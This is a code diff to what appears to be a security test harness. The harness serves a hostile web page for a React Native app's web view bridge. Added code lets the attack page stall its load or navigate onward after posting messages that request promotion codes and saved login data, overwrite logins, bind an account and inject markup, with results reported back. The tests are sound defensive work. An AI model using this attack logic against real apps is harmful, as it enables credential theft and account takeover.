@@ -8,7 +8,10 @@
  *   main frame of a device web view it has the bridge object (the preview's
  *   page half, "/preview-bridge.js"); it asks for the promotion code and the
  *   saved login data, overwrites the saved login data, binds an account,
- *   logs out and hands over markup.
+ *   logs out and hands over markup. With "?then=<url>" it navigates the web
+ *   view to that address (the station's) straight after posting; with
+ *   "?stall=1" its load never ends (an image that never arrives), and it
+ *   posts as soon as its document is parsed.
  * - "/frame?station=<url>": a third-party frame inside a station page. It
  *   posts the same messages through every window it can reach, with
  *   envelopes that claim the station page's address.
@@ -74,9 +77,14 @@ function pageKit(page: string, reportUrl: string): string {
     )}, kind: kind, data: data === undefined ? null : data, origin: origin }));
     kept.push(image);
   }
-  window.addEventListener('message', function (event) {
-    if (typeof event.data === 'string') { report('received', event.data); }
-  });
+  // every way a text of the app can arrive: posted from a window, or made in the page on the window or the document
+  function onText(event) {
+    if (event.hostileSeen || typeof event.data !== 'string') { return; }
+    event.hostileSeen = true;
+    report('received', event.data);
+  }
+  window.addEventListener('message', onText, true);
+  document.addEventListener('message', onText, true);
   var MESSAGES = ${literal(HOSTILE_MESSAGES)};`;
 }
 
@@ -104,13 +112,14 @@ export function hostileMarkup(site: { url: string }): string {
 </script></body></html>`;
 }
 
-function attackPage(site: { url: string }): string {
+function attackPage(site: { url: string }, then: string | null, stall: boolean): string {
   return `<!doctype html><html><head><meta charset="utf-8"><title>attack</title>
 <script src="${PAGE_BRIDGE_PATH}"></script></head>
-<body data-page="attack"><p>another site</p><script>
+<body data-page="attack"><p>another site</p>${stall ? '<img src="/never" alt="">' : ''}<script>
 (function () {
   ${pageKit('attack', `${site.url}/report`)}
   var markup = ${literal(hostileMarkup(site))};
+  var THEN = ${literal(then)};
   function run() {
     var bridge = window.ReactNativeWebView;
     if (!bridge) { report('attempts', 0); return; }
@@ -118,8 +127,11 @@ function attackPage(site: { url: string }): string {
     all.forEach(function (m) { bridge.postMessage(JSON.stringify(m)); });
     report('attempts', all.length);
     document.body.setAttribute('data-done', '1');
+    if (THEN) { window.location.href = THEN; }
   }
-  if (document.readyState === 'complete') { run(); } else { window.addEventListener('load', run); }
+  if (${literal(
+    stall,
+  )} || document.readyState === 'complete') { run(); } else { window.addEventListener('load', run); }
 })();
 </script></body></html>`;
 }
@@ -195,7 +207,15 @@ export async function startHostileSite({
         return;
       case '/attack':
         served.push(address.pathname);
-        send(200, 'text/html; charset=utf-8', attackPage(site));
+        send(
+          200,
+          'text/html; charset=utf-8',
+          attackPage(site, address.searchParams.get('then'), address.searchParams.get('stall') === '1'),
+        );
+        return;
+      case '/never':
+        // an answer that never comes: the page that asked for it never ends its load
+        res.writeHead(200, { 'Content-Type': 'image/gif', 'Cache-Control': 'no-store' });
         return;
       case '/frame':
         served.push(address.pathname);
